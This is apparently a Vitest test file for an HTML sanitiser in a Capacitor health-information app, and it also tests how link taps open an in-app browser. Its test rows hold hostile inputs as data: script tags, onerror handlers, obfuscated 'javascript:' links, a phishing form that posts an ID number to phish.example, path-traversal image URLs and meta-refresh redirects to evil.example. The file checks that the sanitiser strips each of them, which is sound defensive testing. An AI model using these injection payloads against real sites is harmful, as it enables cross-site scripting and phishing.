// @vitest-environment jsdom
import { Browser } from '@capacitor/browser';
import { Capacitor } from '@capacitor/core';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { MEDIA_BASE } from '../../service/bases';
import { settings } from '../../service/settings';
import { articleMarkup, openWebLink } from './articleMarkup';

// Vitest lifts this call above the imports, so articleMarkup.ts gets the fake Browser too. The
// fake open resolves at once, which lets a tap run to its end without a native plugin.
vi.mock('@capacitor/browser', () => ({ Browser: { open: vi.fn(async () => undefined) } }));

/**
 * The path is joined on directly, so MEDIA_BASE has to end in a slash; the case of a folder beside
 * the store cuts that last character off to build its address.
 */
const picture = `${MEDIA_BASE}information/cuci-tangan.jpg`;
const MAIN_ORIGIN = settings.main_origin;
/**
 * The attribute order is part of the expectation, since results are compared as strings: href
 * comes from the markup, then articleMarkup sets target and rel. The case with a title is written
 * out in full because the title stands between them.
 */
const webLink = (href: string, text: string) =>
  `<a href="${href}" target="_blank" rel="noopener noreferrer">${text}</a>`;

describe('articleMarkup', () => {
  // Each row holds the test's name, the markup that goes in and the exact markup that comes out. A
  // forbidden element such as form or button goes but its text stays, hence the bare "Kirim";
  // style, script and svg go with their content. A refused link keeps its element and text and
  // loses only its href, while a refused picture is removed whole. The third "javascript:" link is
  // written with entities, which the HTML parser decodes before the address is tested.
  it.each([
    // What an article is made of stays as it came.
    [
      'paragraphs, line breaks and headings',
      '<h2>Gejala</h2><p>Demam<br>dan pusing</p>',
      '<h2>Gejala</h2><p>Demam<br>dan pusing</p>',
    ],
    [
      'bold, italic and underline',
      '<p><b>a</b> <strong>b</strong> <i>c</i> <em>d</em> <u>e</u></p>',
      '<p><b>a</b> <strong>b</strong> <i>c</i> <em>d</em> <u>e</u></p>',
    ],
    [
      'lists and a block quote',
      '<ul><li>satu</li></ul><ol><li>dua</li></ol><blockquote>kutipan</blockquote>',
      '<ul><li>satu</li></ul><ol><li>dua</li></ol><blockquote>kutipan</blockquote>',
    ],
    [
      'a table with a spanning cell',
      '<table><caption>Jadwal</caption><thead><tr><th>Usia</th></tr></thead><tbody><tr><td colspan="2">0–24 jam</td></tr></tbody></table>',
      '<table><caption>Jadwal</caption><thead><tr><th>Usia</th></tr></thead><tbody><tr><td colspan="2">0–24 jam</td></tr></tbody></table>',
    ],
    [
      'a web link, which opens beside the app',
      '<a href="https://www.kemkes.go.id/" title="Kemenkes">Kemenkes</a>',
      '<a href="https://www.kemkes.go.id/" title="Kemenkes" target="_blank" rel="noopener noreferrer">Kemenkes</a>',
    ],
    [
      'telephone and mail links, which the system takes',
      '<a href="tel:119">119</a> <a href="mailto:info@puskesmas.example">surat</a>',
      '<a href="tel:119">119</a> <a href="mailto:info@puskesmas.example">surat</a>',
    ],
    [
      'a picture of the media store',
      `<img src="${picture}" alt="Cuci tangan">`,
      `<img src="${picture}" alt="Cuci tangan">`,
    ],
    [
      'a picture written into the markup',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
    ],

    // What would take the screen, restyle the app or ask for data.
    [
      'a style element that blanks the app, first or after the text',
      '<style>ion-app{display:none}</style><p>Teks</p><style>ion-app{display:none}</style>',
      '<p>Teks</p>',
    ],
    [
      'a style that covers the close button, and class and id',
      '<p style="position:fixed;inset:0;z-index:99999" class="ion-page" id="root">Menutupi</p>',
      '<p>Menutupi</p>',
    ],
    [
      'a form that asks for the NIK and posts elsewhere',
      '<form action="https://phish.example/nik" method="post"><p>Masukkan NIK Anda</p><input name="nik"><button type="submit">Kirim</button></form>',
      '<p>Masukkan NIK Anda</p>Kirim',
    ],
    ['a tracking picture from elsewhere', '<p>Foto<img src="https://tracker.example/p.gif?u=1"></p>', '<p>Foto</p>'],
    // The media store shares its origin with the service's operations: only its own path holds pictures.
    [
      "a picture that asks the main service's queue list",
      `<p>Foto<img src="${MAIN_ORIGIN}/telvaro-api/api/v1.0/antrian"></p>`,
      '<p>Foto</p>',
    ],
    [
      'a picture that climbs out of the media store',
      `<img src="${MEDIA_BASE}information/../../../../telvaro-api/api/v1.0/antrian">`,
      '',
    ],
    ['the same climb, encoded', `<img src="${MEDIA_BASE}%2e%2e/%2E%2E/x.jpg">`, ''],
    ['a "/" that the server would decode', `<img src="${MEDIA_BASE}information/..%2F..%2F..%2Fapi.jpg">`, ''],
    [
      'a picture beside the media store, its name starting the same',
      `<img src="${MEDIA_BASE.slice(0, -1)}-x/a.jpg">`,
      '',
    ],
    [
      'a picture of the media store, by a path that stays inside it',
      `<img src="${MEDIA_BASE}information/thumb/../dbd.jpg">`,
      `<img src="${MEDIA_BASE}information/thumb/../dbd.jpg">`,
    ],
    ['a picture from the app’s own page', '<p><img src="/assets/logo.png">Logo</p>', '<p>Logo</p>'],
    [
      'a second source of a picture',
      `<img src="${picture}" srcset="https://tracker.example/p.png 2x">`,
      `<img src="${picture}">`,
    ],
    [
      'svg, math, a frame and an object',
      '<svg><a href="https://x.example/"><text>x</text></a></svg><math><mi>y</mi></math><iframe src="https://x.example/"></iframe><object data="x.swf"></object><p>sisa</p>',
      '<p>sisa</p>',
    ],
    [
      "elements of the page's head",
      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>isi</p>',
      '<p>isi</p>',
    ],

    // What would run, or move the app's own page.
    ['a script', '<p>a</p><script>window.ran = true</script>', '<p>a</p>'],
    [
      'event handlers',
      `<img src="${picture}" onerror="alert(1)"><p onclick="alert(1)">b</p>`,
      `<img src="${picture}"><p>b</p>`,
    ],
    [
      '"javascript:" links, however written',
      '<a href="javascript:alert(1)">x</a><a href="JaVaScRiPt:alert(1)">y</a><a href=" &#106;avascript&colon;alert(1)">z</a>',
      '<a>x</a><a>y</a><a>z</a>',
    ],
    ['a "data:" link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">d</a>', '<a>d</a>'],
    ["a link of the app's own scheme", '<a href="faskestamvara://home/">Beranda</a>', '<a>Beranda</a>'],
    ["a link into the app's own page", '<a href="/login">Masuk</a><a href="#top">atas</a>', '<a>Masuk</a><a>atas</a>'],
    [
      "a link's own target",
      '<a href="https://x.example/" target="_self">x</a><a href="tel:119" target="_blank">119</a>',
      `${webLink('https://x.example/', 'x')}<a href="tel:119">119</a>`,
    ],
  ])('%s', (_case, markup, shown) => {
    // An exact string match: an extra attribute or a leftover empty element fails the case, not
    // just a missing one.
    expect(articleMarkup(markup)).toBe(shown);
  });
});

describe('a tap on a link of the body', () => {
  // Puts the real isNativePlatform back, so that the platform one test pretends to be does not
  // carry over into the next.
  afterEach(() => vi.restoreAllMocks());

  // Renders the markup, clicks the link whose whole text equals `text`, and returns the event so
  // that the caller can see whether its default was prevented. Dispatching is synchronous, so the
  // handler has finished by then.
  function tap(markup: string, text: string): MouseEvent {
    const body = document.createElement('div');
    // The body goes through articleMarkup first because openWebLink finds web links by the
    // target="_blank" that articleMarkup sets; raw markup would have none.
    body.innerHTML = articleMarkup(markup);
    body.addEventListener('click', openWebLink);
    // The listener sits on the surrounding div, so the click must bubble to reach it. Without
    // cancelable, preventDefault would do nothing and defaultPrevented would stay false.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    // textContent includes nested elements, so "Kemenkes" finds the link although the word sits in
    // a b element. The text has to match exactly: with no match nothing is dispatched.
    [...body.querySelectorAll('a')].find((a) => a.textContent === text)?.dispatchEvent(event);
    return event;
  }

  // One link of each kind: the web link gets a target from articleMarkup, the telephone link does
  // not.
  const markup = '<p><a href="https://www.kemkes.go.id/"><b>Kemenkes</b></a> <a href="tel:119">119</a></p>';

  it('on a phone opens a web link in the in-app browser and leaves the app where it is', () => {
    // openWebLink asks for the platform at each tap, so replacing the method here, after the
    // import, still takes effect.
    vi.spyOn(Capacitor, 'isNativePlatform').mockReturnValue(true);
    expect(tap(markup, 'Kemenkes').defaultPrevented).toBe(true);
    // The address is the href attribute as written in the markup.
    expect(Browser.open).toHaveBeenCalledWith({ url: 'https://www.kemkes.go.id/' });
  });

  // The rows take the two early exits of openWebLink: on a phone the telephone link has no
  // target="_blank" and yields no url, and on the web the handler returns before it looks for a
  // link.
  it.each([
    ['a telephone link on a phone, which the system takes', true, '119'],
    ['a web link on the web, which its target opens in a new tab', false, 'Kemenkes'],
  ])('leaves %s', (_case, native, text) => {
    vi.spyOn(Capacitor, 'isNativePlatform').mockReturnValue(native);
    // The fake open is shared by the tests of this file, so earlier calls are forgotten here and
    // only this tap counts below.
    vi.mocked(Browser.open).mockClear();
    // An unprevented default means the link's own behaviour still follows: the system takes the
    // number, or the target opens its tab.
    expect(tap(markup, text).defaultPrevented).toBe(false);
    expect(Browser.open).not.toHaveBeenCalled();
  });
});
